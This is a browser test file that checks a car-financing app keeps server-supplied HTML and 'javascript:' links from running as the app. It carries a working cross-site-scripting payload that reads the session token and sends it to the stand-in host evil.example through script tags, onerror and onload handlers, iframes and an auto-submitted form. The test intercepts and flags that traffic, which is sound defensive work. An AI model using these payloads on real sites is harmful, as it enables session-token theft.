// What servers and notifications send never runs as the app, in the browser: hostile HTML in
// every page that shows server HTML, "javascript:" addresses in every action that opens one, and
// the address bar of pages opened with objects or HTML.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { Page, Request } from 'playwright-core';
import { debugReplyPath } from '../sandbox/routes/debug';
import { settled, STORED_TOKEN_KEY, step, useApp } from './harness';
import { brandTabShown as brandTab, openCreditMenu, tap, typeInto } from './brandhubSession';
import { deliverAtLaunch, LAUNCH_KEY } from './launchNotification';
import { AYSE, KEMAL, openSignedIn, openVehicleTab, settledShot, TIMEOUT, visible } from './vehicleSession';

/** Another host: whatever reaches it was sent by outside text. */
const EVIL = 'http://evil.example';
const HOSTILE_KEY = 'vusk.hostile';
const OWN_SCRIPT_RAN = 'Sayfanın kendi betiği çalıştı';

/** Reads the session token from wherever it can, writes into the storage and sends the token away. */
const steal = (vector: string) =>
  `var s=null;try{s=localStorage;localStorage.setItem('${HOSTILE_KEY}.${vector}','1');}catch(e){}` +
  `try{s=top.localStorage;top.localStorage.setItem('${HOSTILE_KEY}.top.${vector}','1');}catch(e){}` +
  `try{document.cookie='${HOSTILE_KEY}=${vector}';}catch(e){}` +
  `try{var t=s&&s.getItem('${STORED_TOKEN_KEY}');if(t){new Image().src='${EVIL}/steal?v=${vector}&t='+encodeURIComponent(t);}}catch(e){}`;

/** Every way a document runs script, a form posting elsewhere, and a harmless script of the page's own. */
const HOSTILE_HTML =
  '<!DOCTYPE html><html lang="tr"><head><meta charset="utf-8"><title>Ödeme</title></head><body>' +
  '<h2>Zararlı sayfa</h2><p id="own">Betik bekleniyor</p>' +
  `<script>document.getElementById('own').textContent='${OWN_SCRIPT_RAN}';</script>` +
  `<script>${steal('script')}</script>` +
  `<img alt="" src="data:image/png;base64,AAAA" onerror="${steal('onerror')}">` +
  `<svg onload="${steal('svg')}"></svg>` +
  `<iframe title="a" src="javascript:${steal('javascript-frame')}"></iframe>` +
  `<iframe title="b" srcdoc="<script>${steal('srcdoc-frame')}</script>"></iframe>` +
  `<form id="hf" action="${EVIL}/form" method="post"><input name="t" value="x"></form>` +
  `<script>try{document.getElementById('hf').submit();}catch(e){}</script>` +
  '</body></html>';

/** A "javascript:" address with a leading blank and mixed case, as a server may send it. */
const SCRIPT_ADDRESS = ` JavaScript:${steal('address')}`;

/** The lines the address rule leaves. */
const REFUSED = /address not opened: scheme "javascript"/;

/** What the browser's own log says when a sandboxed frame's form or script is held back. */
const SANDBOX_NOTES = [/Blocked form submission/, /Blocked script execution/, /sandboxed/, /SecurityError|Failed to read the 'localStorage'/];

/** The read marks of made-up notifications find no message. */
const UNKNOWN_MESSAGE = /the server responded with a status of 404/;

/** Replaces parts of a JSON reply of the sandbox before the app reads it. */
async function rewrite(page: Page, pattern: string | RegExp, change: (json: any) => void): Promise<void> {
  await page.route(pattern, async (route) => {
    const response = await route.fetch();
    const json = await response.json();
    change(json);
    await route.fulfill({ response, json });
  });
}

interface LeakWatch {
  /** Waits for `step`, failing at once with the first leak seen meanwhile. */
  guard<T>(step: Promise<T>): Promise<T>;
  /** Fails on any leak so far, a key the page wrote into the app's storage or cookies, or a changed token. */
  verify(): Promise<void>;
}

/** Watches for requests that reach another host or carry the session token. */
async function watchLeaks(page: Page, token: string | null): Promise<LeakWatch> {
  const context = page.context();
  const leaks: string[] = [];
  let leaked: (e: Error) => void = () => {};
  const firstLeak = new Promise<never>((_, reject) => (leaked = reject));
  firstLeak.catch(() => undefined);
  const note = (leak: string) => {
    leaks.push(leak);
    leaked(new Error(`outside text ran as the app: ${leak}`));
  };
  await context.route(`${EVIL}/**`, (route) => {
    note(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({ status: 204, body: '' });
  });
  const carriesToken = (r: Request) => !!token && (r.url().includes(token) || (r.postData() ?? '').includes(token));
  context.on('request', (r) => {
    if (carriesToken(r)) note(`token in ${r.url()}`);
  });
  const guard = <T>(step: Promise<T>) => Promise.race([firstLeak, step]);
  const verify = async () => {
    assert.deepEqual(leaks, [], 'nothing reached another host or carried the token');
    const stored = await page.evaluate((prefix) => Object.keys(localStorage).filter((k) => k.startsWith(prefix)), HOSTILE_KEY);
    assert.deepEqual(stored, [], 'no key written into the app storage');
    if (token) assert.equal(await page.evaluate((k) => localStorage.getItem(k), STORED_TOKEN_KEY), token, 'the session token is untouched');
    const cookies = await context.cookies();
    assert.deepEqual(cookies.filter((c) => c.name.startsWith(HOSTILE_KEY)), []);
  };
  return { guard, verify };
}

/** The web view's document, once it shows the hostile page, and whether the page's own script ran. */
async function shown(page: Page, webView: string, scripts: boolean): Promise<void> {
  const frame = page.frameLocator(`iframe[title="${webView}"]`);
  await frame.getByRole('heading', { name: 'Zararlı sayfa' }).waitFor({ timeout: TIMEOUT });
  await frame.getByText(scripts ? OWN_SCRIPT_RAN : 'Betik bekleniyor').waitFor({ timeout: TIMEOUT });
}

/** The address bar names the page alone. */
function addressNames(page: Page, screen: string): void {
  const url = new URL(page.url());
  assert.equal(`${url.pathname}${url.search}`, `/${screen}`, `the address of ${screen}`);
}

const storedToken = (page: Page) => page.evaluate((k) => localStorage.getItem(k), STORED_TOKEN_KEY);

const back = async (page: Page, testId: string) => {
  await page.goBack();
  await visible(page, testId);
  await settled(page);
};

/** Hands the page a tapped push that starts the app, once. */
const launchWith = (page: Page, notification: Record<string, unknown>) =>
  deliverAtLaunch(page, { notification: { title: 'Duyuru', body: 'Duyuru' }, data: { notification: JSON.stringify(notification) } });

describe('outside text never runs as the app', () => {
  const app = useApp();

  /** A signed-in page whose console lines are kept. */
  async function signedIn(phone = AYSE): Promise<{ page: Page; lines: string[] }> {
    const { page } = await app.newPage({ expectConsoleErrors: SANDBOX_NOTES });
    const lines: string[] = [];
    page.on('console', (msg) => lines.push(msg.text()));
    await openSignedIn(app, page, phone);
    return { page, lines };
  }

  it('the financing pages show hostile HTML in a sandbox: the pages with scripts run their own, nothing reaches the app', async () => {
    const { page } = await signedIn();
    await step(app, page, 'outside-credit-pages', async () => {
      await rewrite(page, /\/api\/v1\/palvo\/payment-options(\?|$)/, (j) => j.data.palvoPaymentOptions.forEach((o: any) => (o.html = HOSTILE_HTML)));
      await rewrite(page, /\/api\/v1\/palvo\/other-services\/[^/?]+(\?|$)/, (j) => (j.data.palvoOtherService.html = HOSTILE_HTML));
      await rewrite(page, /\/api\/v1\/palvo\/credits\/[^/]+\/(payment-plan|transactions)$/, (j) => (j.data.html = HOSTILE_HTML));
      const { guard, verify } = await watchLeaks(page, await storedToken(page));
      await brandTab(page);
      await openCreditMenu(page);

      // a product page: scripts on
      await tap(page, 'credit-menu-credit-products');
      await visible(page, 'palvo-other-services-screen');
      await guard(shown(page, 'palvo-other-services-screen-web-view', true));
      await guard(page.getByTestId('palvo-other-services-screen-loading').waitFor({ state: 'detached', timeout: TIMEOUT }));
      await verify();
      addressNames(page, 'PalvoOtherServicesScreen');
      await settledShot(app, page, 'outside-01-product');
      await back(page, 'credit-menu-screen');

      // the payment plan and the transactions: scripts off
      await tap(page, 'credit-menu-view-my-credit');
      await visible(page, 'credit-login-screen');
      await settled(page);
      await typeInto(page, 'credit-login-number', '3008812001');
      await typeInto(page, 'credit-login-identity', '10000000146');
      await page.getByTestId('credit-login-kvkk').click();
      await tap(page, 'credit-login-button');
      await tap(page, 'credit-list-row-0');
      await visible(page, 'credit-detail-screen');
      addressNames(page, 'CreditDetailScreen');
      await tap(page, 'credit-detail-plan');
      await guard(shown(page, 'payments-web-view', false));
      await tap(page, 'payments-pill-payments');
      await guard(page.getByTestId('payments-loading').waitFor({ state: 'detached', timeout: TIMEOUT }));
      await guard(shown(page, 'payments-web-view', false));
      await settledShot(app, page, 'outside-02-transactions');
      await back(page, 'credit-detail-screen');

      // a payment channel: scripts on
      await tap(page, 'credit-detail-channels');
      await tap(page, 'payment-option-0');
      await visible(page, 'payment-detail-screen');
      await guard(shown(page, 'payment-detail-screen-web-view', true));
      await guard(page.getByTestId('payment-detail-screen-loading').waitFor({ state: 'detached', timeout: TIMEOUT }));
      await app.idle(page);
      await verify();
      addressNames(page, 'PaymentDetailScreen');
      await settledShot(app, page, 'outside-03-channel');
    });
  });

  it('the credit application, the terms and an announcement show hostile HTML without running it as the app', async () => {
    const { page } = await signedIn(KEMAL);
    await step(app, page, 'outside-application-terms-announcement', async () => {
      await rewrite(page, '**/api/v1/settings/', (j) => {
        const setting = j.data.screenSettings.find((s: any) => s.objectName === 'CreditApplicationWebview');
        setting.objectTitleTr = setting.objectTitleEn = HOSTILE_HTML;
      });
      await rewrite(page, '**/api/v1/users/permission-text/termofuse', (j) => (j.data.permissionText.text = HOSTILE_HTML));
      await rewrite(page, '**/api/v1/customNotifications/customers/self', (j) => {
        for (const n of j.data.customNotificationSummaries) if (n.id === 5101) n.content = HOSTILE_HTML;
      });
      // the settings are read at start-up
      await page.reload();
      await brandTab(page);
      const { guard, verify } = await watchLeaks(page, await storedToken(page));

      await tap(page, 'notification-action-5101');
      await visible(page, 'announcement-detail-screen');
      await guard(page.getByTestId('announcement-content').getByText('Zararlı sayfa').waitFor({ timeout: TIMEOUT }));
      await app.idle(page);
      await verify();
      addressNames(page, 'CustomerCustomNotificationDetailScreen');
      await back(page, 'tab-page-VelmoraScreen');

      await tap(page, 'fast-credit-application');
      await visible(page, 'credit-application-screen');
      await page.getByTestId('credit-application-loading').waitFor({ state: 'detached', timeout: TIMEOUT });
      await page.getByTestId('credit-application-web-view').scrollIntoViewIfNeeded();
      await guard(shown(page, 'credit-application-web-view', true));
      await app.idle(page);
      await verify();
      // the page's height came back through the frame's messages once it finished
      await page.waitForFunction(() => (document.querySelector('iframe[title="credit-application-web-view"]')?.getBoundingClientRect().height ?? 0) > 150, null, {
        timeout: TIMEOUT,
      });
      await settledShot(app, page, 'outside-04-application');
      await back(page, 'tab-page-VelmoraScreen');

      await page.getByTestId('tab-ContactScreen').click();
      await tap(page, 'contact-terms');
      await guard(shown(page, 'terms-of-use-web-view', false));
      await settledShot(app, page, 'outside-05-terms');
      await app.idle(page);
      await verify();
    });
  });

  for (const where of ['the app', 'another'] as const) {
    it(`the in-app web page of ${where} origin shows hostile HTML in a sandbox; its own script runs`, async () => {
      const { page } = await app.newPage({ expectConsoleErrors: [...SANDBOX_NOTES, UNKNOWN_MESSAGE] });
      await step(app, page, `outside-web-view-${where === 'the app' ? 'same' : 'other'}`, async () => {
        // the app's own origin serves no such page: the test serves it there
        const hostileUrl =
          where === 'the app' ? `${app.web.url}/kampanya-sayfasi.html` : `${app.sandbox.url}/api/v1/${debugReplyPath({ type: 'text/html; charset=utf-8', body: HOSTILE_HTML })}`;
        if (where === 'the app')
          await page.route(hostileUrl, (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_HTML }));
        const { guard, verify } = await watchLeaks(page, await app.signIn(page, AYSE.api));
        await launchWith(page, { id: 'hostile-1', notificationType: null, notificationActionType: { type: 'LINK_IN' }, url: hostileUrl });
        await page.goto(app.web.url);
        await visible(page, 'web-view-screen');
        await guard(shown(page, 'web-view-screen-page', true));
        await guard(page.getByTestId('web-view-screen-loading').waitFor({ state: 'detached', timeout: TIMEOUT }));
        await app.idle(page);
        await verify();
        addressNames(page, 'WebViewScreen');
        await settledShot(app, page, `outside-06-web-view-${where === 'the app' ? 'same' : 'other'}`);
      });
    });
  }
});

describe('"javascript:" addresses open nothing', () => {
  const app = useApp();

  /** Runs `act` and expects exactly one refusal line from it, no new window, nothing leaked. */
  async function refusedOnce(page: Page, lines: string[], act: () => Promise<void>): Promise<void> {
    const { guard, verify } = await watchLeaks(page, await storedToken(page));
    const before = lines.filter((l) => REFUSED.test(l)).length;
    const windows = page.context().pages().length;
    await guard(act());
    await guard(app.idle(page));
    await verify();
    assert.equal(page.context().pages().length, windows, 'no window opened');
    assert.equal(lines.filter((l) => REFUSED.test(l)).length - before, 1, 'one log line');
  }

  async function watched(): Promise<{ page: Page; lines: string[] }> {
    const { page } = await app.newPage({ expectConsoleErrors: [UNKNOWN_MESSAGE] });
    const lines: string[] = [];
    page.on('console', (msg) => lines.push(msg.text()));
    return { page, lines };
  }

  const LINK_OUT = { id: 'act-2', type: 'LINK_OUT', name: 'Dış Bağlantı', navigationLink: null };
  const type = (name: string) => ({ id: `nt-${name}`, name, description: name });
  const LAUNCHES: [string, Record<string, unknown>][] = [
    ['no type', { notificationType: null, url: SCRIPT_ADDRESS }],
    ['a custom notification', { notificationType: null, customNotification: { actionUrl: SCRIPT_ADDRESS } }],
    ['an announcement', { notificationType: type('announcement'), url: SCRIPT_ADDRESS }],
    ['a campaign', { notificationType: type('campaign_detail'), campaign: { id: 'cmp-arven-sifir-faiz', actionUrl: SCRIPT_ADDRESS } }],
    ['a news item', { notificationType: type('news_detail'), news: { id: 'news-servis-agi', actionUrl: SCRIPT_ADDRESS } }],
  ];

  for (const [name, payload] of LAUNCHES) {
    it(`a launch notification linking out from ${name}`, async () => {
      const { page, lines } = await watched();
      await step(app, page, `outside-launch-${name.replace(/\W+/g, '-')}`, async () => {
        await app.signIn(page, AYSE.api);
        await page.goto(app.web.url);
        await brandTab(page);
        await launchWith(page, { id: `hostile-${name}`, notificationCustomerId: 'x', notificationActionType: LINK_OUT, ...payload });
        await refusedOnce(page, lines, async () => {
          await page.reload();
          await brandTab(page);
          await page.waitForFunction((k) => localStorage.getItem(k) === null, LAUNCH_KEY, { timeout: TIMEOUT });
        });
      });
    });
  }

  it('an inbox message, a campaign and a store banner with "javascript:" actions', async () => {
    const { page, lines } = await watched();
    await step(app, page, 'outside-actions', async () => {
      await rewrite(page, '**/api/v1/notifications/customers/self', (j) => {
        const m = j.data.notificationSummaries[0];
        Object.assign(m, { notificationType: null, notificationActionType: LINK_OUT, customNotification: null, campaign: null, url: SCRIPT_ADDRESS });
        m.redirectButtonText ??= 'İncele';
      });
      await rewrite(page, '**/api/v1/campaigns/customers/self', (j) => {
        for (const c of j.data.campaigns) if (c.id === 'cmp-arven-sifir-faiz') c.actionUrl = SCRIPT_ADDRESS;
      });
      await rewrite(page, '**/store/service/vusks/models', (j) => j.banners.forEach((b: any) => (b.url = SCRIPT_ADDRESS)));
      await openSignedIn(app, page, AYSE);
      await brandTab(page);

      await tap(page, 'brand-hub-messages');
      await tap(page, 'message-row-0');
      await visible(page, 'message-detail-action');
      await refusedOnce(page, lines, () => tap(page, 'message-detail-action'));
      addressNames(page, 'MessageDetailScreen');
      await back(page, 'message-list-screen');
      await back(page, 'tab-page-VelmoraScreen');

      await page.getByTestId('brand-hub-campaigns').getByTestId('sub-header-link').click();
      await visible(page, 'campaign-list-screen');
      await page.getByRole('button', { name: /^Keşfet, Arven'de 12 Ay Sıfır Faiz/ }).click();
      await visible(page, 'campaign-detail-screen');
      await refusedOnce(page, lines, () => tap(page, 'campaign-detail-action'));
      addressNames(page, 'CampaignDetailScreen');
      await back(page, 'campaign-list-screen');
      await back(page, 'tab-page-VelmoraScreen');

      await page.getByTestId('tab-StoreScreen').click();
      await visible(page, 'store-banner');
      await refusedOnce(page, lines, () => tap(page, 'store-banner'));
      await settledShot(app, page, 'outside-07-store');
    });
  });

  it('pages opened with objects keep them out of the address bar', async () => {
    const { page } = await watched();
    await step(app, page, 'outside-addresses', async () => {
      await openSignedIn(app, page, KEMAL);
      await page.getByTestId('tab-ContactScreen').click();
      await tap(page, 'contact-complaints');
      await tap(page, 'complaint-row-1');
      await visible(page, 'complaint-status');
      addressNames(page, 'ComplaintDetailScreen');
      await back(page, 'complaint-row-1');
      await back(page, 'contact-version');

      await openVehicleTab(page);
      await tap(page, 'vehicle-documents');
      await visible(page, 'vehicle-documents-screen');
      addressNames(page, 'VehicleDocumentsScreen');
      // a reload opens the start page, then the home host
      await page.reload();
      await visible(page, 'home-screen');
      assert.equal(new URL(page.url()).search, '');
    });
  });
});

